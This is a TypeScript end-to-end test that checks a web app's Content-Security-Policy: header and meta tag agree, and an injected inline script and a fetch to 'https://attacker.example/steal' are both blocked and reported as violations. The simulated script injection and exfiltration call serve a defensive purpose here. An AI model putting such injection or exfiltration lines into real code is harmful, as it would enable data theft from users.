import { describe, expect } from 'vitest';
import { test } from './fixture';

describe('content security policy', () => {
  test('is the same in the page and in the header, and the harness sees what it refuses', async ({ app: launcher }) => {
    const app = await launcher.open();
    const { page, server } = app;
    await page.getByText('Tessel Walls', { exact: true }).first().waitFor();
    const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    const header = (await fetch(`${server.url}/`)).headers;
    expect(header.get('content-security-policy')).toBe(`${meta}; frame-ancestors 'none'`);
    expect(header.get('x-content-type-options')).toBe('nosniff');

    // A script injected the way an attacker would must not run, and must be noticed.
    const ran = await page.evaluate(async () => {
      const s = document.createElement('script');
      s.textContent = 'window.__injected = true';
      document.body.append(s);
      await fetch('https://attacker.example/steal').catch(() => undefined);
      await new Promise((done) => setTimeout(done, 100));
      return (window as unknown as { __injected?: boolean }).__injected === true;
    });
    expect(ran).toBe(false);
    await expect.poll(() => app.policyViolations.length).toBe(2);
    expect(app.policyViolations).toEqual([
      expect.stringMatching(/^script-src-elem refused inline/),
      expect.stringMatching(/^connect-src refused https:\/\/attacker\.example/),
    ]);
    // Both were provoked on purpose; anything else would fail the run at close.
    app.policyViolations.length = 0;
  });
});
